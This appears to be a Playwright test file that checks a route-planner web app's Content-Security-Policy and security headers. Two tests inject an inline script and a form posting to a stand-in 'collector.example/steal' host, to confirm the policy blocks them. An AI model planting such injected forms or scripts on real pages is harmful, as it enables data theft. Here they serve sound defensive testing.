// The production build under its own Content-Security-Policy: the whole flow runs with no
// violation, and `vite preview` sends the header-only parts.
import { expect, test, type Page } from "@playwright/test";
import { choose, endpointCard, mapPixels, openPlanner, routeCards } from "./app";
import { PREVIEW_URL } from "./preview";
import { MY_LOCATION, PLAN_LABEL, SHARE_LABEL, SWAP_LABEL } from "../src/texts/texts";

test.use({
  baseURL: PREVIEW_URL,
  permissions: ["geolocation", "clipboard-read", "clipboard-write"],
  geolocation: { latitude: 42.6936, longitude: 23.3197, accuracy: 20 },
});

/** Collects every policy violation the page reports, as events and as console messages. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  const messages: string[] = [];
  page.on("console", (m) => {
    if (/Content Security Policy|Content-Security-Policy/i.test(m.text())) messages.push(m.text());
  });
  await page.addInitScript(() => {
    const w = window as unknown as { violations: string[] };
    w.violations = [];
    document.addEventListener("securitypolicyviolation", (e) => {
      w.violations.push(`${e.effectiveDirective} ${e.blockedURI} ${e.sample}`);
    });
  });
  return async () => [
    ...messages,
    ...(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)),
  ];
}

/** An address the policy refuses images from; nothing of the app's own goes there. */
const CANARY = "https://canary.invalid/report-order.png";

/**
 * Makes one violation of the test's own and waits for its reports, as an event and as a console
 * line: reports come in the order of their violations, so every earlier one has come by then.
 */
async function reportsDelivered(page: Page, violations: () => Promise<string[]>): Promise<void> {
  await page.evaluate((src) => void (new Image().src = src), CANARY);
  await expect
    .poll(async () => (await violations()).filter((v) => v.includes(CANARY)).length)
    .toBe(2);
}

const DEVICE_MARKER: [number, number, number] = [0x17, 0x6a, 0xc3];

test("the whole flow runs under the page's policy with no violation", async ({ page }) => {
  const violations = await watchViolations(page);
  await openPlanner(page);
  const meta = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute("content");
  expect(meta).toContain("script-src 'self';");
  expect(meta).toContain(`connect-src 'self' ${PREVIEW_URL}`);
  expect(meta).toContain("object-src 'none'");
  expect(meta).toContain("base-uri 'none'");
  expect(meta).toContain("form-action 'none'");

  await choose(page, true, "serdika", "Сердика");
  await choose(page, false, "Люлин", "Люлин");
  await page.getByRole("button", { name: PLAN_LABEL }).click();
  await expect(routeCards(page)).toHaveCount(3);
  // The card's own button carries its state; the card around it holds the share button too.
  await routeCards(page).nth(1).locator(".pl-route-select").click();
  await expect(routeCards(page).nth(1).locator(".pl-route-select")).toHaveAttribute(
    "aria-pressed",
    "true",
  );
  await page.getByRole("button", { name: SHARE_LABEL }).click();
  await expect
    .poll(async () => decodeURIComponent(await page.evaluate(() => navigator.clipboard.readText())))
    .toMatch(/[?&]from=.*~Сердика&to=.*~Люлин$/);
  await page.getByRole("button", { name: SWAP_LABEL }).click();
  await expect(endpointCard(page, true).locator(".pl-endpoint-title")).toHaveText("Люлин");
  await page.locator('[data-mode="car"]').click();
  await page.getByRole("button", { name: PLAN_LABEL }).click();
  await expect(routeCards(page).first()).toBeVisible();
  const [markerBefore] = await mapPixels(page, [DEVICE_MARKER]);
  await page.locator(".pl-map").getByRole("button", { name: MY_LOCATION }).click();
  await expect(endpointCard(page, true).locator(".pl-endpoint-title")).toHaveText(MY_LOCATION);
  // The last drawing is on the map once the device's marker is.
  await expect
    .poll(async () => (await mapPixels(page, [DEVICE_MARKER]))[0], { timeout: 15_000 })
    .toBeGreaterThan(markerBefore + 100);
  await reportsDelivered(page, violations);
  expect((await violations()).filter((v) => !v.includes(CANARY))).toEqual([]);
});

test("the policy is enforced: an inline script the build did not write is blocked", async ({
  page,
}) => {
  const violations = await watchViolations(page);
  await openPlanner(page);
  const ran = await page.evaluate(() => {
    const script = document.createElement("script");
    script.textContent = "window.injected = true";
    document.body.append(script);
    return (window as unknown as { injected?: boolean }).injected === true;
  });
  expect(ran).toBe(false);
  await expect.poll(violations).toContainEqual(expect.stringMatching(/^script-src-elem inline/));
});

test("the policy is enforced: a form slipped into the page posts nowhere", async ({ page }) => {
  const violations = await watchViolations(page);
  await openPlanner(page);
  const left: string[] = [];
  page.on("request", (r) => {
    if (r.isNavigationRequest()) left.push(r.url());
  });
  await page.evaluate(() => {
    const form = document.createElement("form");
    form.method = "post";
    form.action = "https://collector.example/steal";
    document.body.append(form);
    form.submit();
  });
  await expect.poll(violations).toContainEqual(expect.stringMatching(/^form-action /));
  expect(left).toEqual([]);
  expect(new URL(page.url()).origin).toBe(PREVIEW_URL);
});

test("vite preview sends the header-only parts", async ({ page }) => {
  const headers = (await page.request.get("/")).headers();
  expect(headers).toMatchObject({
    "content-security-policy": "frame-ancestors 'none'",
    "x-content-type-options": "nosniff",
    "referrer-policy": "strict-origin-when-cross-origin",
    "permissions-policy": "geolocation=(self)",
  });
});
